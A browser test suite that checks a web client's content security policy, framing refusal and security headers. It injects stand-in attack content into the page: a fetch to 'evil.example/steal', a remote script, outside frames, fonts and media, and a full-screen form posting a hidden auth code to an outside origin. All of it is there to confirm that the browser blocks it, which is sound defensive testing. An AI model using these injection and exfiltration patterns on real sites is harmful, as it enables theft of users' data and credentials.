// The start document's content security policy as the browser enforces it, and the flows' own
// watch for page errors and violations.
import { expect, login, openFrontMenu, test } from "./fixtures";

test.describe("content security policy", () => {
  test("refuses outside scripts, connections, pictures and plugins, and every refusal reaches the flow's watch", async ({
    page,
    pageFaults,
  }) => {
    await openFrontMenu(page);
    // The requests are made inside the page, because the policy binds the document and not the
    // test process.
    const refused = await page.evaluate(async () => {
      const outcome = { fetch: "", script: "" };
      // Both outcomes are handled, so a refused request becomes a recorded word and does not end
      // the whole evaluation with an error.
      await fetch("https://evil.example/steal").then(
        () => (outcome.fetch = "sent"),
        () => (outcome.fetch = "refused"),
      );
      // A script element reports through events, so the promise settles on either one. A refused
      // script fires the error event.
      await new Promise<void>((done) => {
        const script = document.createElement("script");
        script.src = "https://evil.example/x.js";
        script.onerror = () => {
          outcome.script = "refused";
          done();
        };
        script.onload = () => {
          outcome.script = "ran";
          done();
        };
        document.head.appendChild(script);
      });
      // The picture and the plugin leave nothing in the outcome object; their refusals show up in
      // the fault list alone.
      document.body.insertAdjacentHTML(
        "beforeend",
        '<img src="https://evil.example/p.png"><object data="x.swf"></object>',
      );
      return outcome;
    });
    expect(refused).toEqual({ fetch: "refused", script: "refused" });
    // The third word of a violation is its directive: "policy violation img-src ..." gives
    // "img-src". Reports arrive on their own time, hence the poll, and their order or extra ones
    // do not matter.
    await expect
      .poll(() =>
        pageFaults
          .filter((fault) => fault.startsWith("policy violation"))
          .map((fault) => fault.split(" ")[2]),
      )
      .toEqual(expect.arrayContaining(["connect-src", "script-src-elem", "img-src", "object-src"]));
    // Seen, so this flow's own end check passes.
    pageFaults.length = 0;
  });

  test("inline handlers of server HTML still run, and a handler's uncaught error reaches the watch", async ({
    page,
    pageFaults,
  }) => {
    await login(page);
    await page.evaluate(() => window.load_page("module_krim"));
    // Wait until the page is shown, so its own loading cannot overwrite the button put in next.
    await expect(page.locator("#general_function_content form#form_module_krim")).toBeVisible();
    await page.evaluate(() =>
      window
        .$("#general_function_content")
        .html(
          "<button id=\"inline\" onclick=\"this.textContent = 'kjørt'; throw new Error('feil i siden')\">x</button>",
        )
        .show(),
    );
    await page.locator("#inline").tap();
    await expect(page.locator("#inline")).toHaveText("kjørt");
    // The text changes before the throw, so both the handler's effect and its error can be
    // checked. The exact list also rules out a policy violation for the inline handler.
    await expect.poll(() => pageFaults).toEqual(["page error: feil i siden"]);
    pageFaults.length = 0;
  });
});

test.describe("injected markup without script", () => {
  const outside = "https://outside.example";

  test("reaches no outside origin: a frame, a style sheet, a font, a prefetch, audio and a form are each refused before a request", async ({
    page,
    context,
    pageFaults,
  }) => {
    const reached: string[] = [];
    await context.route(`${outside}/**`, (route) => {
      reached.push(route.request().url());
      return route.fulfill({ status: 200, contentType: "text/html", body: "<p>utenfor</p>" });
    });
    await openFrontMenu(page);
    await page.evaluate((origin) => {
      document.body.insertAdjacentHTML(
        "beforeend",
        `<iframe src="${origin}/frame"></iframe>
        <link rel="stylesheet" href="${origin}/style.css">
        <style>@font-face { font-family: utenfor; src: url(${origin}/font.woff2); }</style>
        <p style="font-family: utenfor">tekst</p>
        <link rel="prefetch" href="${origin}/prefetch">
        <audio src="${origin}/lyd.mp3" preload="auto"></audio>
        <form id="utenfor" method="post" action="${origin}/form" style="position: fixed; inset: 0; z-index: 100000">
          <input type="hidden" name="auth_code" value="hemmelig">
          <button style="width: 100%; height: 100%">Send</button>
        </form>`,
      );
    }, outside);
    await page.locator("#utenfor button").tap();
    const refusals = [
      "frame-src",
      "style-src-elem",
      "font-src",
      "default-src",
      "media-src",
      "form-action",
    ].map((directive) => `policy violation: ${directive} blocked ${outside}`);
    await expect
      .poll(() => refusals.filter((start) => !pageFaults.some((fault) => fault.startsWith(start))))
      .toEqual([]);
    expect(page.url()).not.toContain(outside);

    // The route takes this host: a page of its own opened there arrives, so none of the above was sent.
    const other = await context.newPage();
    await other.goto(`${outside}/probe`);
    await expect(other.getByText("utenfor")).toBeVisible();
    expect(reached).toEqual([`${outside}/probe`]);
    pageFaults.length = 0;
  });
});

test.describe("security headers of the host", () => {
  test("the start document is sent with its policy, framing refused, no type sniffing and no referrer", async ({
    page,
    request,
  }) => {
    const answer = await request.get("/");
    const headers = answer.headers();
    await openFrontMenu(page);
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
    expect(headers["content-security-policy"]).toBe(`${meta}; frame-ancestors 'none'`);
    expect(headers["x-content-type-options"]).toBe("nosniff");
    expect(headers["referrer-policy"]).toBe("no-referrer");
  });

  test("no page can show the client in a frame, while a picture of the same host shows in one", async ({
    page,
    baseURL,
    pageFaults,
  }) => {
    // The browser asks a picture's host for its icon, which the client does not have.
    await page.route("**/favicon.ico", (route) => route.fulfill({ status: 204 }));
    // A picture's document carries no policy of its own, so only the framed document's header refuses.
    const picture = `${baseURL}icons/icon-192.png`;
    await page.goto(picture);
    await page.evaluate(
      ([client, image]) => {
        for (const address of [client, image]) {
          const frame = document.createElement("iframe");
          frame.src = address;
          document.body.append(frame);
        }
      },
      [baseURL ?? "", picture],
    );
    await expect
      .poll(() => page.frames().map((frame) => frame.url()))
      .toEqual([picture, "chrome-error://chromewebdata/", picture]);
    expect(pageFaults).toEqual([expect.stringContaining(`Framing '${baseURL}' violates`)]);
    expect(pageFaults[0]).toContain("frame-ancestors 'none'");
    pageFaults.length = 0;
  });
});
